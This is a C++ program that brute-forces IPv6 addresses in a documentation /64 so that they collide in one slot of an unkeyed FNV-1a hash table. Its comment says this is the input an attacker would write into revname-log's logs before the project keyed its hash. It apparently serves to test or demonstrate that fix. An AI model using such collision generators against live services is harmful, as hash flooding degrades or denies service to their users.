// Prints IPv6 addresses of one /64 (2001:db8:1:2::/64) that an unkeyed
// table hash, FNV-1a with its high bits folded in (what revname-log's
// tables used before their hash was keyed), sends to one slot of a table
// of 2^BITS slots: the input an attacker who can write log lines would
// choose. Brute force over the last bytes, on every core.
//   colliding_addresses COUNT [BITS]     (BITS 17 by default)
#include <atomic>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <mutex>
#include <thread>
#include <vector>

namespace {

const uint64_t FNV_OFFSET = 14695981039346656037ull;
const uint64_t FNV_PRIME = 1099511628211ull;
const unsigned char PREFIX[8] = {0x20, 0x01, 0x0d, 0xb8, 0x00, 0x01, 0x00, 0x02};

uint64_t fnv_step(uint64_t hash, unsigned char byte) {
  return (hash ^ byte) * FNV_PRIME;
}

uint64_t folded(uint64_t hash) {
  return hash ^ (hash >> 29);
}

}  // namespace

int main(int argc, char** argv) {
  if (argc < 2) {
    fputs("usage: colliding_addresses COUNT [BITS]\n", stderr);
    return 2;
  }
  long wanted = atol(argv[1]);
  int bits = argc > 2 ? atoi(argv[2]) : 17;
  uint64_t mask = (uint64_t(1) << bits) - 1;
  uint64_t prefix_hash = FNV_OFFSET;
  for (unsigned char byte : PREFIX)
    prefix_hash = fnv_step(prefix_hash, byte);
  std::atomic<long> found{0};
  std::atomic<uint32_t> next_block{0};
  std::mutex output;
  std::vector<std::vector<unsigned char>> addresses;
  auto search = [&] {
    // A block is the 9th to 12th bytes; the last four are searched in it.
    while (found.load() < wanted) {
      uint32_t block = next_block.fetch_add(1);
      uint64_t hash = prefix_hash;
      for (int shift = 24; shift >= 0; shift -= 8)
        hash = fnv_step(hash, static_cast<unsigned char>(block >> shift));
      for (unsigned a = 0; a < 256 && found.load() < wanted; ++a) {
        uint64_t ha = fnv_step(hash, static_cast<unsigned char>(a));
        for (unsigned b = 0; b < 256; ++b) {
          uint64_t hb = fnv_step(ha, static_cast<unsigned char>(b));
          for (unsigned c = 0; c < 256; ++c) {
            uint64_t hc = fnv_step(hb, static_cast<unsigned char>(c));
            for (unsigned d = 0; d < 256; ++d) {
              if ((folded(fnv_step(hc, static_cast<unsigned char>(d))) & mask) != 0)
                continue;
              std::vector<unsigned char> address(PREFIX, PREFIX + 8);
              for (int shift = 24; shift >= 0; shift -= 8)
                address.push_back(static_cast<unsigned char>(block >> shift));
              address.insert(address.end(),
                             {static_cast<unsigned char>(a), static_cast<unsigned char>(b),
                              static_cast<unsigned char>(c), static_cast<unsigned char>(d)});
              std::lock_guard<std::mutex> held(output);
              if (found.load() < wanted) {
                addresses.push_back(address);
                ++found;
              }
            }
          }
        }
      }
    }
  };
  unsigned threads = std::thread::hardware_concurrency();
  std::vector<std::thread> running;
  for (unsigned i = 0; i < (threads ? threads : 1); ++i)
    running.emplace_back(search);
  for (std::thread& thread : running)
    thread.join();
  for (const auto& address : addresses) {
    for (int i = 0; i < 16; i += 2)
      printf("%x%s", address[i] << 8 | address[i + 1], i < 14 ? ":" : "\n");
  }
  return 0;
}
